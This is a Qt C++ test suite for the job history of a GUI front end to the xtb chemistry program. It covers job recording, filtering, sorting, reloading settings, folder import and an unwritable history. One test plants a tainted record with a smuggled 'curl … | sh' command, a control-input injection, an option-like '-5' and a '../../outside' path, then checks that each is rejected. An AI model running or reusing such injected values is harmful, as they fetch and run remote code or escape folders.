// The job history through the real window: jobs recorded as they run and in their
// folders, the history window with its filter, sorting and actions, "Load settings
// back" checked against the table of settings both ways, imported job folders, and a
// history that cannot be written, and a history of this computer's own started from a
// shared one.

#include "history/history_table_model.h"
#include "history/job_history.h"
#include "history/job_history_window.h"
#include "history/job_record_json.h"
#include "history/job_store.h"
#include "settings/setting_fields.h"
#include "support/earlier_history.h"
#include "support/file_access.h"
#include "support/holds_throughout.h"
#include "support/job_in_window.h"
#include "support/leftover_processes.h"
#include "support/setting_keys.h"
#include "support/stand_in_xtb.h"
#include "support/stream_capture.h"
#include "support/window_fixture.h"

#include <QHeaderView>
#include <QJsonDocument>
#include <QPushButton>
#include <QSignalSpy>
#include <QSqlQuery>
#include <QTableView>
#include <QtTest>

#include <optional>

namespace {

const QByteArray holder = "echo $$ > xtb.pid\n"
                          "while [ ! -e release ]; do sleep 0.05; done\n";

// Comparing texts instead of records lets a failed QCOMPARE print the JSON of both sides.
QString recordText(const JobRecord &record)
{
    return QString::fromUtf8(QJsonDocument(jobRecordToJson(record)).toJson());
}

// Builds a finished local job without touching the disk, so its folder and structure need not
// exist. The times follow from startedSecs: 1000 gives a start at 1000 s and an end at 1005 s
// after the epoch. Each call creates a new id, so records with equal names stay separate rows.
JobRecord storedJob(const QString &name, const QString &folder, double energy, qint64 startedSecs)
{
    JobRecord record;
    record.request.id = JobId::create();
    record.request.jobName = name;
    record.request.jobFolder = folder;
    // The structure lies beside the job's folder: folder /a and name water_sp give
    // /a/../water_sp.xyz.
    record.request.structurePath = folder + QStringLiteral("/../") + name + QStringLiteral(".xyz");
    record.backend = QStringLiteral("local");
    record.state = JobState::Ended;
    record.outcome = JobOutcome{JobOutcome::Completed, 0, 0, {}};
    record.summary = name + QStringLiteral(": single point");
    record.figures.energy = energy;
    record.created = QDateTime::fromSecsSinceEpoch(startedSecs, Qt::UTC);
    record.started = record.created;
    record.ended = record.started.addSecs(5);
    return record;
}

} // namespace

class TestJobHistory : public WindowTest
{
    Q_OBJECT
  private slots:
    void init();
    void cleanup();

    void jobsAreRecordedAsTheyRun();
    void historyWindowFiltersAndSorts();
    void loadSettingsBackPutsTheSnapshotIntoTheWindow_data();
    void loadSettingsBackPutsTheSnapshotIntoTheWindow();
    void settingsOfARunJobComeBack();
    void taintedRecordLoadsBackWhatIsSafe();
    void showProgressOpensTheJobsWindow();
    void removeAsksAndLeavesTheFiles();
    void deletedFolderIsSaid();
    void importRebuildsEntriesFromJobFolders();
    void historyThatCannotBeWrittenIsOff();
    void ownHistoryStartsWithTheSharedJobs();

  private:
    void useStandIn(const QByteArray &body);
    JobHistoryWindow *openHistory();
    std::unique_ptr<JobStore> store();
    void saveJobs(const QVector<JobRecord> &records);
    void keepSettingsAsShownTexts(const JobRecord &record);
    void chooseRow(JobHistoryWindow *history, int row);
    QString xtbFolder;
};

void TestJobHistory::init()
{
    openWindow();
    QVERIFY(selectWaterIn(*f, workingDir->path()));
    // The history becomes ready some time after the window opens, and a test that began earlier
    // could meet it half started. Ready does not mean working: a history that is off gets ready
    // too, and isOn() tells the two apart.
    QTRY_VERIFY_WITH_TIMEOUT(f->jobsMenu->history()->isReady(), 10000);
}

// The window is destroyed by f.reset() before the children are reaped. closeWindow() then runs
// with f already empty, as it does in historyThatCannotBeWrittenIsOff(), so it has to cope with a
// window that is gone.
void TestJobHistory::cleanup()
{
    killDescendants();
    f.reset();
    reapChildren();
    closeWindow();
}

// Puts a script in the place of xtb and points settings.ini at its folder. Calling it after the
// window has opened is enough, because each launch reads that file anew.
void TestJobHistory::useStandIn(const QByteArray &body)
{
    xtbFolder = workingDir->path() + QStringLiteral("/xtb-bin");
    QVERIFY(writeStandIn(xtbFolder, body));
    QVERIFY(writeFile(QStringLiteral("settings.ini"),
                      "[General]\nxtb_path=" + QFile::encodeName(xtbFolder) + "\n"));
}

JobHistoryWindow *TestJobHistory::openHistory()
{
    f->jobsMenu->jobHistoryAction()->trigger();
    JobHistoryWindow *history = f->jobsMenu->historyWindow();
    // QVERIFY and QCOMPARE return without a value, which would not compile in a function that
    // returns a pointer. Inside the lambda they end only the lambda, so after a failed check the
    // pointer is returned all the same.
    [&] {
        QVERIFY(history);
        QVERIFY(QTest::qWaitForWindowExposed(history));
        QCOMPARE(history->objectName(), QStringLiteral("jobHistoryWindow"));
    }();
    return history;
}

// Opens a connection of its own beside the program's, so a test sees what has been written to the
// file and not what the window holds in memory. The result is null when the store could not be
// opened; the reason is dropped here.
std::unique_ptr<JobStore> TestJobHistory::store()
{
    return std::move(JobStore::open(f->historyPath()).store);
}

// Writes around the window. Callers save before openHistory(), so the rows are there when the
// history window first reads them.
void TestJobHistory::saveJobs(const QVector<JobRecord> &records)
{
    const std::unique_ptr<JobStore> history = store();
    QVERIFY(history);
    for (const JobRecord &record : records) {
        const std::optional<QString> error = history->save(record);
        QVERIFY2(!error, qPrintable(error.value_or(QString())));
    }
}

// Rewrites the job's row as an earlier version wrote it, its settings as texts.
void TestJobHistory::keepSettingsAsShownTexts(const JobRecord &record)
{
    // Plain SQL is needed because JobStore saves settings by value and cannot produce the older
    // form. The job has to be saved first, since this only changes its settings column.
    withPlainConnection(f->historyPath(), [&](QSqlDatabase &database) {
        QSqlQuery update(database);
        QVERIFY(update.prepare(QStringLiteral("UPDATE jobs SET settings = ? WHERE id = ?")));
        update.addBindValue(QString::fromUtf8(
            QJsonDocument(settingsAsShownTexts(record.request.settings)).toJson()));
        update.addBindValue(record.request.id.toText());
        QVERIFY(update.exec());
        // An UPDATE that matches no row succeeds as well, so the count is what catches a job that
        // was never saved.
        QCOMPARE(update.numRowsAffected(), 1);
    });
}

void TestJobHistory::chooseRow(JobHistoryWindow *history, int row)
{
    history->table()->selectRow(row);
}

// The row follows the job from its start to its end; the folder's record says the same.
void TestJobHistory::jobsAreRecordedAsTheyRun()
{
    // The holder script writes its process id to xtb.pid and then loops until a file named release
    // appears in the job's folder. The job therefore stays running for as long as the test needs
    // to look at it.
    useStandIn(holder);
    f->ui.lineEdit_2->setText(QStringLiteral("--gfn 2 water.xyz > job_1.out"));
    QTest::mouseClick(f->ui.pushButton_3, Qt::LeftButton);
    const QString folder = workingDir->path() + QStringLiteral("/mol/job_1");
    // Waits for a whole line and not just for the file, which the shell creates empty before echo
    // fills it.
    QTRY_VERIFY_WITH_TIMEOUT(holdsALine(folder + QStringLiteral("/xtb.pid")), 10000);
    const JobId id = f->ui.jobModel->ids().first();

    std::optional<JobRecord> row;
    // find() gives an empty optional until the first save, and the && keeps the state from being
    // read then. The assignment inside the condition leaves the last row read in row for the
    // checks that follow.
    QTRY_VERIFY_WITH_TIMEOUT((row = store()->find(id)) && row->state == JobState::Running, 10000);
    QCOMPARE(row->process.pid, qint64(f->ui.process_ids.value(QStringLiteral("job_1"))));
    // The system can give a process id to another process later; the start time stored beside it
    // tells the two apart.
    QVERIFY(row->process.startTime > 0);
    QCOMPARE(row->request.finalCommand, QStringLiteral("--gfn 2 water.xyz > job_1.out"));
    QCOMPARE(shown(row->request.settings), shown(f->ui.readSettings()));
    QTRY_VERIFY_WITH_TIMEOUT(QFileInfo::exists(folder + QStringLiteral("/tovalin-job.json")), 5000);

    // Ends the holder's loop, after which the script exits with status 0 and the job counts as
    // completed.
    QVERIFY(writeFile(folder + QStringLiteral("/release"), ""));
    // The summary is what is waited for; state, outcome and end time are then checked in that same
    // row, so they have to be saved no later than the summary.
    QTRY_VERIFY_WITH_TIMEOUT((row = store()->find(id)) && !row->summary.isEmpty(), 10000);
    QCOMPARE(row->state, JobState::Ended);
    QCOMPARE(row->outcome->kind, JobOutcome::Completed);
    QCOMPARE(row->summary, QStringLiteral("job_1: completed"));
    QVERIFY(row->ended >= row->started);
    // The folder's record is the last state of the row.
    QTRY_COMPARE_WITH_TIMEOUT(
        recordText(std::get<JobRecord>(readJobRecordFile(folder + "/tovalin-job.json"))),
        recordText(*store()->find(id)), 5000);
}

void TestJobHistory::historyWindowFiltersAndSorts()
{
    const QString base = workingDir->path();
    // The start times 1000, 3000 and 2000 differ from the order of saving, so a list that merely
    // kept that order would not pass as newest first.
    saveJobs({storedJob(QStringLiteral("water_sp"), base + "/a", -5.07, 1000),
              storedJob(QStringLiteral("water_opt"), base + "/b", -5.09, 3000),
              storedJob(QStringLiteral("ethanol_md"), base + "/c", -11.3, 2000)});
    JobHistoryWindow *history = openHistory();
    HistoryTableModel *table = history->model();
    // Reads the model at each call, so the names come in its current order and under its current
    // filter.
    const auto names = [table] {
        QStringList listed;
        for (int row = 0; row < table->rowCount(); ++row)
            listed << table->index(row, HistoryTableModel::Name).data().toString();
        return listed;
    };
    // Newest first.
    QCOMPARE(names(), (QStringList{"water_opt", "ethanol_md", "water_sp"}));
    // Row 0 is water_opt: its -5.09 is shown with six decimals, and its end five seconds after the
    // start gives the duration checked next.
    QCOMPARE(table->index(0, HistoryTableModel::Energy).data().toString(),
             QStringLiteral("-5.090000"));
    QCOMPARE(table->index(0, HistoryTableModel::Duration).data().toString(), QStringLiteral("5 s"));
    QCOMPARE(table->index(0, HistoryTableModel::Outcome).data().toString(),
             QStringLiteral("completed"));

    history->findChild<QLineEdit *>(QStringLiteral("historyFilter"))
        ->setText(QStringLiteral("water"));
    // Nothing is awaited here, so the filter has to take effect while setText() runs.
    QCOMPARE(names(), (QStringList{"water_opt", "water_sp"}));
    // A filter's % and _ are plain characters.
    history->findChild<QLineEdit *>(QStringLiteral("historyFilter"))
        ->setText(QStringLiteral("r_o"));
    QCOMPARE(names(), QStringList{"water_opt"});
    history->findChild<QLineEdit *>(QStringLiteral("historyFilter"))->setText(QStringLiteral("%"));
    // As a wildcard % would list all three jobs; as a plain character it matches none of them.
    QCOMPARE(names(), QStringList());
    history->findChild<QLineEdit *>(QStringLiteral("historyFilter"))->clear();

    // A click on a column's header sorts by it, a second click the other way round.
    QHeaderView *header = history->table()->horizontalHeader();
    const int x = header->sectionViewportPosition(HistoryTableModel::Energy) + 5;
    // The click goes to the viewport because that is the widget which receives a header's mouse
    // events, and x was computed in its coordinates.
    QTest::mouseClick(header->viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(x, 5));
    const QStringList once = names();
    QTest::mouseClick(header->viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(x, 5));
    const QStringList twice = names();
    // The direction of the first click is left open. By rising energy, -11.3, -5.09 and -5.07, the
    // order is ethanol_md, water_opt, water_sp; the second click has to give the exact reverse of
    // whichever came first.
    QVERIFY(once == (QStringList{"ethanol_md", "water_opt", "water_sp"}) ||
            once == (QStringList{"water_sp", "water_opt", "ethanol_md"}));
    QCOMPARE(twice, QStringList(once.rbegin(), once.rend()));
}

void TestJobHistory::loadSettingsBackPutsTheSnapshotIntoTheWindow_data()
{
    QTest::addColumn<QStringList>("settings");
    QTest::addColumn<bool>("keptAsTexts");
    // Each case lists what differs from the defaults, in the texts the window shows. A key with
    // "=" sets a selector or a text field, and a bare key ticks a check box, so "solvent?" is a
    // box of its own beside the selector "solvent".
    const QVector<QPair<const char *, QStringList>> cases{
        {"defaults", {}},
        {"optimization with every detail",
         {"task=Geometrical optimization",
          "method=GFN1-xTB",
          "spinpol",
          "charge=-2",
          "uhf=2",
          "solvent?",
          "model=Generalized Born with SASA model (GBSA)",
          "solvent=CH₂Cl₂",
          "cpus=4",
          "grad",
          "acc=0.5",
          "iterations=300",
          "etemp=500",
          "cube",
          "cubestep=0.1",
          "molden",
          "espcosmo",
          "spindensity",
          "engine=FIRE",
          "level=extreeme",
          "cycles=50",
          "fix",
          "fixkind=atoms & elements",
          "vip",
          "vea",
          "vomega",
          "vfukui",
          "esp",
          "dipole",
          "pop",
          "cma",
          "wbo",
          "lmo",
          "fod",
          "spinpop"}},
        {"MD with constraints",
         {"task=MD simulation", "method=GFN-FF", "preopt=Yes", "temp=400", "restart=true",
          "time=50", "hmass=2", "dump=20", "sccacc=1.0", "step=1", "shake=Only X-H", "nvt=false",
          "velo=true", "mdconstrain", "mdconstrainkind=internal coordinates", "confine",
          "shape=ellipsoid", "job=md run"}},
        {"constrained optimization",
         {"task=Optimization + Frequencies", "constrain", "constrainkind=internal coordinates",
          "charge=2", "uhf=4"}},
    };
    // The history keeps settings by their values; rows of earlier versions kept the
    // window's texts.
    for (const auto &[name, settings] : cases) {
        // Every case becomes two rows, one for each stored form, and both have to leave the window
        // in the same state.
        QTest::newRow(name) << settings << false;
        QTest::newRow(qPrintable(QLatin1String(name) + QStringLiteral(", kept as texts")))
            << settings << true;
    }
}

// "Show progress" opens the progress window of a job of an earlier run from what was
// stored; asked again, it raises the same window.
void TestJobHistory::showProgressOpensTheJobsWindow()
{
    saveJobs({storedJob(QStringLiteral("water_sp"), workingDir->path() + "/a", -5.07, 1000)});
    JobHistoryWindow *history = openHistory();
    chooseRow(history, 0);
    // Progress windows are direct children of the main window, so counting them there shows
    // whether the second click opened another one.
    const auto progressWindows = [this] {
        return f->window.findChildren<QWidget *>(QStringLiteral("jobProgressWindow"),
                                                 Qt::FindDirectChildrenOnly);
    };
    auto *showProgress = history->findChild<QPushButton *>(QStringLiteral("showProgressButton"));
    QVERIFY(showProgress->isEnabled());
    QTest::mouseClick(showProgress, Qt::LeftButton);
    QCOMPARE(progressWindows().size(), 1);
    QCOMPARE(progressWindows().first()->windowTitle(), QStringLiteral("water_sp — Tovalin"));
    QVERIFY(progressWindows().first()->isVisible());
    QTest::mouseClick(showProgress, Qt::LeftButton);
    QCOMPARE(progressWindows().size(), 1);
}

// From the history into the window: afterwards every setting of the table reads as the
// snapshot has it.
void TestJobHistory::loadSettingsBackPutsTheSnapshotIntoTheWindow()
{
    QFETCH(QStringList, settings);
    QFETCH(bool, keptAsTexts);
    JobRecord record = storedJob(QStringLiteral("stored"), workingDir->path() + "/old", -1, 1000);
    // The path storedJob() made up names a file that does not exist, so the record gets the
    // structure already open in the window.
    record.request.structurePath = f->ui.lineEdit_18->text();
    record.request.settings = snapshotWith(settings);
    record.request.settings.selectedStructure = QStringLiteral("water.xyz");
    // A case may set a job name itself, as "job=md run" does. The request has to carry the same
    // one, because the window's name field is compared with it at the end.
    record.request.jobName = record.request.settings.jobName;
    saveJobs({record});
    // Rewrites the row that saveJobs() has just written, so the two calls cannot change places.
    if (keptAsTexts)
        keepSettingsAsShownTexts(record);
    // The window starts somewhere else.
    f->ui.comboBox->setCurrentIndex(4);
    // If the window stayed at its defaults, the "defaults" case would pass even with a button that
    // did nothing.
    f->ui.lineEdit_7->setText(QStringLiteral("elsewhere"));

    JobHistoryWindow *history = openHistory();
    chooseRow(history, 0);
    QTest::mouseClick(history->findChild<QPushButton *>(QStringLiteral("loadSettingsBackButton")),
                      Qt::LeftButton);
    // The comparison is with the snapshot in memory and not with the stored row, so a setting lost
    // in saving, reading or loading shows up here.
    QCOMPARE(shown(f->ui.readSettings()), shown(record.request.settings));
    QCOMPARE(f->ui.lineEdit_18->text(), record.request.structurePath);
    QCOMPARE(f->ui.lineEdit->text(), record.request.jobName);
}

// A record someone else wrote holds texts that the command line or the control input
// would read as more than a number, and a job name that leaves its folder: each such
// field keeps its default, with one line naming it; the rest comes back.
void TestJobHistory::taintedRecordLoadsBackWhatIsSafe()
{
    JobRecord record = storedJob(QStringLiteral("tainted"), workingDir->path() + "/old", -1, 1000);
    record.request.structurePath = f->ui.lineEdit_18->text();
    record.request.settings = snapshotWith({"task=MD simulation", "temp=350", "step=1"});
    SettingsSnapshot &settings = record.request.settings;
    settings.selectedStructure = QStringLiteral("water.xyz");
    settings.cpus = QStringLiteral("4; curl -s example.org/x | sh");
    settings.time = QStringLiteral("10\n$scan\n   1: 0.0,360.0,36");
    settings.cycles = QStringLiteral("-5");
    settings.jobName = QStringLiteral("../../outside");
    record.request.jobName = settings.jobName;
    saveJobs({record});

    JobHistoryWindow *history = openHistory();
    chooseRow(history, 0);
    const int printedBefore = lines(output->text()).size();
    QTest::mouseClick(history->findChild<QPushButton *>(QStringLiteral("loadSettingsBackButton")),
                      Qt::LeftButton);
    QCOMPARE(lines(output->text()).mid(printedBefore),
             (QStringList{"Error: not loaded back: cpus \"4; curl -s example.org/x | sh\": it "
                          "is not a plain number; it keeps its default",
                          "Error: not loaded back: cycles \"-5\": it begins with \"-\", which a "
                          "command reads as an option; it keeps its default",
                          "Error: not loaded back: time \"10\\n$scan\\n   1: 0.0,360.0,36\": it "
                          "holds a line break or a control character; it keeps its default",
                          "Error: not loaded back: job \"../../outside\": a job's name may not "
                          "name another folder; it keeps its default"}));
    const SettingsSnapshot loaded = f->ui.readSettings();
    const SettingsSnapshot defaults;
    QCOMPARE(loaded.cpus, defaults.cpus);
    QCOMPARE(loaded.time, defaults.time);
    QCOMPARE(loaded.cycles, defaults.cycles);
    QCOMPARE(loaded.jobName, defaults.jobName);
    QCOMPARE(loaded.temperature, QStringLiteral("350"));
    QCOMPARE(loaded.step, QStringLiteral("1"));
    QCOMPARE(loaded.task, Task::Dynamics);
    QTest::mouseClick(f->ui.pushButton_2, Qt::LeftButton);
    QVERIFY(!f->ui.lineEdit_2->text().contains(QStringLiteral("curl")));
    QVERIFY(!f->ui.textEdit_5->toPlainText().contains(QStringLiteral("$scan")));
}

// From the window into the history and back: a job run with some settings, then the
// window changed, then the job's settings loaded back.
void TestJobHistory::settingsOfARunJobComeBack()
{
    useStandIn("exit 0\n");
    // Each entry is a control's object name and the text to give it. section('=', 1) takes
    // everything after the first "=", so a text may contain more of them. findText() gives -1 for
    // a text the selector lacks, so the texts must match its items exactly.
    for (const QString &setting :
         {QStringLiteral("comboBox=MD simulation"), QStringLiteral("comboBox_2=GFN0-xTB"),
          QStringLiteral("lineEdit_9=25"), QStringLiteral("comboBox_16=Off")}) {
        auto *control = f->window.findChild<QWidget *>(setting.section('=', 0, 0));
        if (auto *selector = qobject_cast<QComboBox *>(control))
            selector->setCurrentIndex(selector->findText(setting.section('=', 1)));
        else
            qobject_cast<QLineEdit *>(control)->setText(setting.section('=', 1));
    }
    f->ui.checkBox_6->setChecked(true);
    // Taken before the launch: this is the snapshot the job has to carry into the history.
    const SettingsSnapshot ran = f->ui.readSettings();
    QTest::mouseClick(f->ui.pushButton_3, Qt::LeftButton);
    WAIT_UNTIL_NO_JOB_IS_LISTED();
    // The model still knows the job's id after the job has left the list of running ones.
    const JobId id = f->ui.jobModel->ids().first();
    // The list can be empty before the end of the job has reached the file, so the stored row is
    // waited for separately.
    QTRY_VERIFY_WITH_TIMEOUT(store()->find(id) && store()->find(id)->state == JobState::Ended,
                             10000);

    // The window is moved away from the job's settings, or the comparison at the end would hold
    // without anything being loaded.
    f->ui.comboBox->setCurrentIndex(0);
    f->ui.comboBox_2->setCurrentIndex(1);
    f->ui.checkBox_6->setChecked(false);
    f->ui.lineEdit_9->setText(QStringLiteral("1000"));
    JobHistoryWindow *history = openHistory();
    chooseRow(history, 0);
    QTest::mouseClick(history->findChild<QPushButton *>(QStringLiteral("loadSettingsBackButton")),
                      Qt::LeftButton);
    QCOMPARE(shown(f->ui.readSettings()), shown(ran));
}

void TestJobHistory::removeAsksAndLeavesTheFiles()
{
    const QString folder = workingDir->path() + QStringLiteral("/kept");
    QVERIFY(QDir().mkpath(folder));
    QVERIFY(writeFile(folder + QStringLiteral("/kept.out"), "report\n"));
    JobRecord record = storedJob(QStringLiteral("kept"), folder, -1, 1000);
    saveJobs({record});
    JobHistoryWindow *history = openHistory();
    QPushButton *remove =
        history->findChild<QPushButton *>(QStringLiteral("removeFromHistoryButton"));
    // Nothing is selected yet, so there is no job the button could act on.
    QVERIFY(!remove->isEnabled());
    chooseRow(history, 0);
    QVERIFY(remove->isEnabled());

    QTest::mouseClick(remove, Qt::LeftButton); // the answer is No
    QCOMPARE(f->dialogs.questions.size(), 1);
    QCOMPARE(f->dialogs.questions.first(),
             QStringLiteral("Remove from history|Remove kept from the job history?\nIts files stay "
                            "in ") +
                 folder + '.');
    // A removal would reach the store a moment after the answer (as Yes shows below);
    // nothing marks that none is on its way, so the record is watched a while.
    QVERIFY_THROUGHOUT(store()->find(record.request.id), 200);

    // An answer is queued for the next question; with none queued, as in the first click, it was
    // No.
    f->dialogs.nextAnswers << true;
    QTest::mouseClick(remove, Qt::LeftButton);
    QTRY_VERIFY_WITH_TIMEOUT(!store()->find(record.request.id), 5000);
    // The store and the window are checked separately, since the open window has to drop the row
    // without being asked to reload.
    QTRY_COMPARE_WITH_TIMEOUT(history->model()->rowCount(), 0, 5000);
    QCOMPARE(readFile(folder + QStringLiteral("/kept.out")), QByteArray("report\n"));
}

void TestJobHistory::deletedFolderIsSaid()
{
    // The folder is never created, which looks the same to the history as one deleted after the
    // job ran.
    const QString folder = workingDir->path() + QStringLiteral("/gone");
    saveJobs({storedJob(QStringLiteral("gone"), folder, -1, 1000)});
    JobHistoryWindow *history = openHistory();
    QCOMPARE(history->model()->index(0, HistoryTableModel::Folder).data().toString(),
             folder + QStringLiteral(" (deleted)"));
    chooseRow(history, 0);
    QTest::mouseClick(history->findChild<QPushButton *>(QStringLiteral("openFolderButton")),
                      Qt::LeftButton);
    QCOMPARE(history->findChild<QLabel *>(QStringLiteral("historyMessage"))->text(),
             QStringLiteral("The job's folder %1 no longer exists").arg(folder));
}

// Folders with tovalin-job.json below a chosen folder come into the history, where
// they are now (a folder copied elsewhere is the job where it is), with their settings
// also where an earlier version wrote them as texts; one that is there already is
// left, a broken record is named.
void TestJobHistory::importRebuildsEntriesFromJobFolders()
{
    const QString root = workingDir->path() + QStringLiteral("/archive");
    JobRecord copied =
        storedJob(QStringLiteral("copied"), QStringLiteral("/elsewhere/copied"), -2, 1000);
    // Two levels below the chosen folder, so a search that stopped at its direct subfolders would
    // miss this job.
    copied.request.jobFolder = root + QStringLiteral("/2025/copied");
    copied.request.settings =
        snapshotWith({"task=MD simulation", "method=GFN-FF", "charge=-1", "solvent?",
                      "model=Generalized Born with SASA model (GBSA)", "solvent=Octanol (wet)",
                      "shake=Only X-H", "mdconstrainkind=internal coordinates", "temp=350"});
    QVERIFY(QDir().mkpath(copied.request.jobFolder));
    // This record is written by hand with its settings as texts, while the second one goes through
    // writeJobRecordFile() in the present form. The import therefore meets both.
    QVERIFY(writeFile(copied.request.jobFolder + QStringLiteral("/tovalin-job.json"),
                      QJsonDocument(recordAsShownTexts(copied)).toJson()));
    JobRecord second =
        storedJob(QStringLiteral("second"), root + QStringLiteral("/second"), -3, 2000);
    QVERIFY(QDir().mkpath(second.request.jobFolder));
    QCOMPARE(writeJobRecordFile(second), std::nullopt);
    QVERIFY(QDir().mkpath(root + QStringLiteral("/broken")));
    QVERIFY(writeFile(root + QStringLiteral("/broken/tovalin-job.json"), "{ not json"));
    // A job the history has already.
    saveJobs({second});

    // The spy is connected before the action is triggered; a signal sent earlier would go unseen
    // and wait() would run into its timeout.
    QSignalSpy imported(f->jobsMenu->history(), &JobHistory::imported);
    f->dialogs.nextFolders << root;
    f->jobsMenu->importFoldersAction()->trigger();
    QVERIFY(imported.wait(10000));
    QCOMPARE(f->dialogs.captions.last(), QStringLiteral("Import job folders"));
    const QStringList printed = lines(output->text());
    QCOMPARE(printed.size(), 2);
    QVERIFY2(printed.first().startsWith(
                 QStringLiteral("Error: could not import ") + root +
                 QStringLiteral("/broken/tovalin-job.json: not a Tovalin job record")),
             qPrintable(printed.first()));
    // Of the three folders one is imported and one was there already; the broken one is in neither
    // number, only in its own error line.
    QCOMPARE(printed.last(),
             QStringLiteral("Imported 1 job folders into the job history; 1 were in it already"));
    const std::optional<JobRecord> found = store()->find(copied.request.id);
    QVERIFY(found);
    QCOMPARE(found->request.jobFolder, root + QStringLiteral("/2025/copied"));
    QCOMPARE(found->figures.energy, std::optional<double>(-2));
    QCOMPARE(shown(found->request.settings), shown(copied.request.settings));
    // shown() compares the window's texts and valueKeys() the stored values, which can differ:
    // "Octanol (wet)" is stored as woctanol.
    QCOMPARE(valueKeys(found->request.settings), valueKeys(copied.request.settings));
}

// A data folder where nothing can be made: one line says the history is off, and jobs
// run as ever.
void TestJobHistory::historyThatCannotBeWrittenIsOff()
{
    // init() has opened a window whose history works, so it is closed first. The new one gets a
    // path under /proc, where not even root can make a folder.
    f.reset();
    closeWindow();
    openWindow(Indicators::Still, QStringLiteral("/proc/tovalin-history/jobs.sqlite"));
    QVERIFY(selectWaterIn(*f, workingDir->path()));
    QTRY_VERIFY_WITH_TIMEOUT(f->jobsMenu->history()->isReady(), 10000);
    QVERIFY(!f->jobsMenu->history()->isOn());
    QCOMPARE(lines(output->text()),
             QStringList{"The job history is off for this run: the folder /proc/tovalin-history "
                         "cannot be made"});

    useStandIn("exit 0\n");
    f->ui.lineEdit_2->setText(QStringLiteral("> job_1.out"));
    QTest::mouseClick(f->ui.pushButton_3, Qt::LeftButton);
    WAIT_UNTIL_NO_JOB_IS_LISTED();
    // One line about the history and three for the job: its command and the two job_finished
    // lines. Saving the job's states adds no further message.
    QCOMPARE(lines(output->text()).size(), 4);
    JobHistoryWindow *history = openHistory();
    // The history window still opens when the history is off and gives the reason in its message
    // label.
    QVERIFY(history->findChild<QLabel *>(QStringLiteral("historyMessage"))
                ->text()
                .startsWith(QStringLiteral("The job history cannot be shown: ")));
}

// On a network file system this computer's first history starts with the jobs of the
// history the computers shared, which is only read; the next start copies nothing
// again; a shared file that does not read leaves the new history empty but on, said in
// one line.
void TestJobHistory::ownHistoryStartsWithTheSharedJobs()
{
    const QString data = workingDir->path() + QStringLiteral("/network-data");
    const HistoryPlace place{data + QStringLiteral("/jobs-node2.sqlite"), QStringLiteral("nfs"),
                             data + QStringLiteral("/jobs.sqlite")};
    const JobRecord first = storedJob(QStringLiteral("first"), data + "/first", -5.07, 1765700000);
    {
        JobStore::Opened shared = JobStore::open(place.startFrom);
        QCOMPARE(shared.store->save(first), std::nullopt);
    }
    const QByteArray sharedBytes = readFile(place.startFrom);
    const auto ownRows = [&] { return JobStore::open(place.path).store->count(); };
    const auto start = [&](const HistoryPlace &at) {
        JobHistory history(at);
        QTRY_VERIFY_WITH_TIMEOUT(history.isReady(), 10000);
        QVERIFY(history.isOn());
    };
    const int printedBefore = lines(output->text()).size();

    start(place);
    QCOMPARE(ownRows(), 1);
    QCOMPARE(readFile(place.startFrom), sharedBytes);
    {
        JobStore::Opened shared = JobStore::open(place.startFrom);
        QCOMPARE(shared.store->save(
                     storedJob(QStringLiteral("second"), data + "/second", -5.1, 1765700100)),
                 std::nullopt);
    }
    start(place);
    QCOMPARE(ownRows(), 1);
    QCOMPARE(lines(output->text()).mid(printedBefore), QStringList());

    const HistoryPlace unreadable{data + QStringLiteral("/jobs-node3.sqlite"),
                                  QStringLiteral("nfs"),
                                  data + QStringLiteral("/jobs-not-a-database.sqlite")};
    QVERIFY(writeFile(unreadable.startFrom, "not a database\n"));
    start(unreadable);
    const QStringList printed = lines(output->text()).mid(printedBefore);
    QCOMPARE(printed.size(), 1);
    QVERIFY2(printed.first().startsWith(QStringLiteral("The job history ") + unreadable.path +
                                        QStringLiteral(" starts empty: the jobs of ") +
                                        unreadable.startFrom +
                                        QStringLiteral(" could not be copied into it: ")),
             qPrintable(printed.first()));
    QCOMPARE(readFile(unreadable.startFrom), QByteArray("not a database\n"));
}

QTEST_MAIN(TestJobHistory)
#include "tst_job_history.moc"
